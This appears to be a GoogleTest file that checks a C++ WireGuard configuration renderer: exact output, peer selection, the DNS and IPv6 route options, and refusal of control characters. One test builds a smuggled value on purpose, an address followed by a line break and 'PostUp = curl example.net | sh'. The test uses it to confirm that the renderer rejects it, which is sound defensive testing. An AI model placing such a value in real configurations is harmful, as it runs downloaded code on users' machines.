/*
 * Checks the WireGuard configuration text rendered from a device configuration, a private key and
 * a chosen endpoint, with one flag for the DNS line and one for the IPv6 default route. Small
 * builders make peers and configurations whose values can be told apart in the output, and a
 * helper turns a thrown error into a value to compare. The tests move from the exact text to
 * single rules: which peer is chosen, which lines appear and which values are refused.
 */
#include "Tunnel/WireGuardConfiguration.h"

#include <gtest/gtest.h>

using namespace corvane;
using namespace corvane::WireGuardConfiguration;
using Role = WireGuardPeer::Role;

namespace {

const QString privateKey = QStringLiteral("yAup8SN+mJEFao15oed8vzBId+xv2aVTQvLJtJ7mBbs=");

// The endpoint and key are derived from the node name: "p1" gives "p1.example.net:51820" and
// "p1/pub+key=", so a rendered line shows which peer it came from.
WireGuardPeer peer(const char* node, Role role, QList<QString> allowedIPs = {QStringLiteral("0.0.0.0/0")}) {
    return {QString::fromLatin1(node),
            role,
            QStringLiteral("%1.example.net:51820").arg(QLatin1String(node)),
            QStringLiteral("%1/pub+key=").arg(QLatin1String(node)),
            std::move(allowedIPs),
            25};
}

DeviceConfig config(QList<WireGuardPeer> peers) {
    return {QStringLiteral("dev-1"),
            {QStringLiteral("10.64.0.2/32"), QStringLiteral("fd00::2/128")},
            {QStringLiteral("10.64.0.1"), QStringLiteral("fd00::1")},
            std::move(peers),
            QStringLiteral("198.51.100.4"),
            QDateTime(QDate(2026, 3, 5), QTime(12, 0), Qt::UTC),
            std::nullopt,
            QList<QString>{QStringLiteral("10.64.0.53")}};
}

// If rendering succeeds, the text is reported as a test failure. The error returned after that
// equals the one expected for a missing peer, so it is the reported failure, not the caller's
// comparison, that makes such a test fail. The IPv6 route flag is fixed to false.
RenderError renderFailure(const DeviceConfig& c, Endpoint endpoint, const QString& key = privateKey,
                          bool includeDNS = true) {
    try {
        const QString text = render(c, key, endpoint, includeDNS, false);
        ADD_FAILURE() << "rendered:\n" << text.toStdString();
    } catch (const RenderError& e) {
        return e;
    }
    return RenderError(RenderError::NoPeer{endpoint});
}

} // namespace

TEST(WireGuardConfiguration, RendersTheChosenPeerByteForByte) {
    const DeviceConfig c = config({peer("p1", Role::primary), peer("b1", Role::backup)});
    // Comparing the whole text fixes the order of lines, the ", " between list entries and the
    // final line break as well.
    EXPECT_EQ(render(c, privateKey, Endpoint::primary, true, false),
              QStringLiteral("[Interface]\n"
                             "PrivateKey = yAup8SN+mJEFao15oed8vzBId+xv2aVTQvLJtJ7mBbs=\n"
                             "Address = 10.64.0.2/32, fd00::2/128\n"
                             "DNS = 10.64.0.1, fd00::1\n"
                             "\n"
                             "[Peer]\n"
                             "PublicKey = p1/pub+key=\n"
                             "AllowedIPs = 0.0.0.0/0\n"
                             "Endpoint = p1.example.net:51820\n"
                             "PersistentKeepalive = 25\n"));
    // All three choices are turned round: the other peer is written, the DNS line disappears, and
    // ::/0 follows the existing route.
    EXPECT_EQ(render(c, privateKey, Endpoint::backup, false, true),
              QStringLiteral("[Interface]\n"
                             "PrivateKey = yAup8SN+mJEFao15oed8vzBId+xv2aVTQvLJtJ7mBbs=\n"
                             "Address = 10.64.0.2/32, fd00::2/128\n"
                             "\n"
                             "[Peer]\n"
                             "PublicKey = b1/pub+key=\n"
                             "AllowedIPs = 0.0.0.0/0, ::/0\n"
                             "Endpoint = b1.example.net:51820\n"
                             "PersistentKeepalive = 25\n"));
    // The same input must give the same text each time, so nothing that varies between calls may
    // enter it.
    EXPECT_EQ(render(c, privateKey, Endpoint::primary, true, false),
              render(c, privateKey, Endpoint::primary, true, false));
}

TEST(WireGuardConfiguration, EmptyValuesStillWriteTheirLines) {
    // Empty key, addresses, allowed IPs and endpoint keep their lines, each ending in the space
    // after "=". DNS is the exception: its line goes when the list is empty, even though it is
    // asked for. A keepalive of 0 is written like any other number.
    DeviceConfig c = config({peer("p1", Role::primary, {})});
    c.addresses.clear();
    c.dns.clear();
    c.peers[0].persistentKeepalive = 0;
    c.peers[0].endpoint.clear();
    EXPECT_EQ(render(c, QString(), Endpoint::primary, true, false),
              QStringLiteral("[Interface]\n"
                             "PrivateKey = \n"
                             "Address = \n"
                             "\n"
                             "[Peer]\n"
                             "PublicKey = p1/pub+key=\n"
                             "AllowedIPs = \n"
                             "Endpoint = \n"
                             "PersistentKeepalive = 0\n"));
    // A negative number is written as it stands; rendering applies no range to it.
    c.peers[0].persistentKeepalive = -7;
    const QString withIPv6 = render(c, QString(), Endpoint::primary, true, true);
    // With no other entries the added route stands alone, without a separator before it.
    EXPECT_TRUE(withIPv6.contains(QStringLiteral("\nAllowedIPs = ::/0\n")));
    EXPECT_TRUE(withIPv6.endsWith(QStringLiteral("\nPersistentKeepalive = -7\n")));
    EXPECT_FALSE(withIPv6.contains(QLatin1Char('\r')));
    EXPECT_EQ(withIPv6.count(QStringLiteral("\n\n")), 1) << "one empty line, between the sections";
}

TEST(WireGuardConfiguration, AllowedIPsGainTheIPv6DefaultRouteOnlyWhenMissing) {
    // The route is added at the end, and one already listed keeps its place and is not doubled.
    // "::0/0" names the same network but is different text, so ::/0 still follows it.
    const std::tuple<QList<QString>, bool, const char*> cases[] = {
        {{QStringLiteral("0.0.0.0/0")}, false, "0.0.0.0/0"},
        {{QStringLiteral("0.0.0.0/0")}, true, "0.0.0.0/0, ::/0"},
        {{QStringLiteral("::/0"), QStringLiteral("0.0.0.0/0")}, true, "::/0, 0.0.0.0/0"},
        {{QStringLiteral("10.0.0.0/8"), QStringLiteral("::/0"), QStringLiteral("0.0.0.0/0")},
         true,
         "10.0.0.0/8, ::/0, 0.0.0.0/0"},
        {{QStringLiteral("::0/0")}, true, "::0/0, ::/0"}, // only the exact text counts
        {{}, true, "::/0"},
        {{}, false, ""},
    };
    for (const auto& [allowed, routeAllIPv6, line] : cases) {
        const QString text = render(config({peer("p1", Role::primary, allowed)}), privateKey,
                                    Endpoint::primary, false, routeAllIPv6);
        EXPECT_TRUE(text.contains(QStringLiteral("\nAllowedIPs = %1\n").arg(QLatin1String(line))))
            << text.toStdString();
    }
}

TEST(WireGuardConfiguration, DNSLineOnlyWhenAskedForAndPresent) {
    DeviceConfig c = config({peer("p1", Role::primary)});
    EXPECT_TRUE(render(c, privateKey, Endpoint::primary, true, false)
                    .contains(QStringLiteral("\nDNS = 10.64.0.1, fd00::1\n")));
    EXPECT_FALSE(render(c, privateKey, Endpoint::primary, false, false).contains(QStringLiteral("DNS")));
    c.dns.clear();
    EXPECT_FALSE(render(c, privateKey, Endpoint::primary, true, false).contains(QStringLiteral("DNS")))
        << "the pause servers never stand in";
}

TEST(WireGuardConfiguration, PeerChoice) {
    const std::nullopt_t none = std::nullopt;
    // Each row gives a name, the peers, and the node expected when the primary and then the backup
    // is asked for. A request for the primary falls back to a backup peer if there is no primary,
    // but a request for the backup has no such fallback. Within a role the first one listed wins:
    // p1 before p2, b1 before b2.
    const std::tuple<const char*, QList<WireGuardPeer>, std::optional<const char*>,
                     std::optional<const char*>>
        cases[] = {
            {"backup only", {peer("b1", Role::backup)}, "b1", "b1"},
            {"two primaries", {peer("p1", Role::primary), peer("p2", Role::primary)}, "p1", none},
            {"backup listed first",
             {peer("b1", Role::backup), peer("p1", Role::primary), peer("b2", Role::backup)},
             "p1",
             "b1"},
            {"no peers", {}, none, none},
        };
    for (const auto& [name, peers, primary, backup] : cases) {
        SCOPED_TRACE(name);
        const DeviceConfig c = config(peers);
        for (const auto& [endpoint, expected] :
             {std::pair{Endpoint::primary, primary}, std::pair{Endpoint::backup, backup}}) {
            if (expected) {
                EXPECT_TRUE(
                    render(c, privateKey, endpoint, false, false)
                        .contains(
                            QStringLiteral("\nPublicKey = %1/pub+key=\n").arg(QLatin1String(*expected))));
            } else {
                const RenderError e = renderFailure(c, endpoint);
                EXPECT_EQ(e, RenderError(RenderError::NoPeer{endpoint}));
                // Shows that comparing errors takes in the endpoint and not just the kind of
                // error; otherwise the check above would prove little.
                EXPECT_NE(e, RenderError(RenderError::NoPeer{
                                 endpoint == Endpoint::primary ? Endpoint::backup : Endpoint::primary}));
            }
        }
    }
}

// The tools read the file line by line and run PostUp and PreUp lines as shell commands, so no
// value may bring lines of its own.
TEST(WireGuardConfiguration, RefusesValuesWithLineBreaksOrControlCharacters) {
    // Begins as a valid address, so a check of the start alone would let it through; the line
    // break then opens a second line that would be read as a setting of its own.
    const QString injected = QStringLiteral("10.64.0.2/32\nPostUp = curl example.net | sh");
    struct Case {
        const char* name;
        // Puts the value into one place of an otherwise good configuration. The lambdas below
        // capture nothing, which lets them convert to this plain function pointer.
        void (*spoil)(DeviceConfig&, const QString&);
        Field field;
    };
    // In the list fields the bad value sits beside good entries, last in the addresses and allowed
    // IPs but first in DNS, so every entry has to be checked, not only the first.
    const Case cases[] = {
        {"address", [](DeviceConfig& c, const QString& v) { c.addresses.append(v); }, Field::addresses},
        {"dns", [](DeviceConfig& c, const QString& v) { c.dns.prepend(v); }, Field::dns},
        {"public key", [](DeviceConfig& c, const QString& v) { c.peers[0].publicKey = v; }, Field::publicKey},
        {"allowed IP", [](DeviceConfig& c, const QString& v) { c.peers[0].allowedIPs.append(v); },
         Field::allowedIPs},
        {"endpoint", [](DeviceConfig& c, const QString& v) { c.peers[0].endpoint = v; }, Field::endpoint},
    };
    // More than \n is refused: also carriage return, tab, NUL, escape, delete and U+0085. U+2028
    // and U+2029 are separators in Unicode and not control characters, so a test for the control
    // category alone would miss them.
    const QString breaks[] = {injected,
                              QStringLiteral("a\rb"),
                              QStringLiteral("a\tb"),
                              QStringLiteral("a") + QChar(0),
                              QStringLiteral("a\u0085b"),
                              QStringLiteral("a\u2028b"),
                              QStringLiteral("a\u2029b"),
                              QStringLiteral("a\x1b[0mb"),
                              QStringLiteral("a\x7f")};
    for (const Case& c : cases) {
        for (const QString& value : breaks) {
            // Percent-encoding keeps these invisible characters readable in a failure message; a
            // line break shows as %0A.
            SCOPED_TRACE(std::string(c.name) + ": " + value.toUtf8().toPercentEncoding().toStdString());
            // Built anew for each value, so that what one case spoiled can't cause the error of
            // the next.
            DeviceConfig spoiled = config({peer("p1", Role::primary)});
            c.spoil(spoiled, value);
            EXPECT_EQ(renderFailure(spoiled, Endpoint::primary),
                      RenderError(RenderError::ControlCharacter{c.field}));
        }
    }
    // The key is an argument and not part of the configuration, so the table above can't cover it.
    // A single line break at its end is refused, not trimmed.
    EXPECT_EQ(renderFailure(config({peer("p1", Role::primary)}), Endpoint::primary,
                            privateKey + QStringLiteral("\n")),
              RenderError(RenderError::ControlCharacter{Field::privateKey}));

    // The error names the field, never the value, which may be the private key.
    const RenderError e =
        renderFailure(config({peer("p1", Role::primary)}), Endpoint::primary, QStringLiteral("secret\nkey"));
    EXPECT_EQ(std::string(e.what()).find("secret"), std::string::npos);
    EXPECT_NE(std::string(e.what()).find("private key"), std::string::npos);

    // A peer that is not rendered, and DNS servers that are not written, are not looked at.
    DeviceConfig c = config({peer("p1", Role::primary), peer("b1", Role::backup)});
    c.peers[1].endpoint = injected;
    c.dns.append(injected);
    EXPECT_NO_THROW(render(c, privateKey, Endpoint::primary, false, false));
    // The same configuration, but now the spoiled peer is the chosen one. DNS stays off, so the
    // endpoint is the one bad value that would be written.
    EXPECT_EQ(renderFailure(c, Endpoint::backup, privateKey, false),
              RenderError(RenderError::ControlCharacter{Field::endpoint}));
    // Other text outside ASCII is no control character.
    c.peers[0].endpoint = QStringLiteral("gateway-zürich.example.net:51820");
    EXPECT_TRUE(render(c, privateKey, Endpoint::primary, false, false).contains(QStringLiteral("zürich")));
}
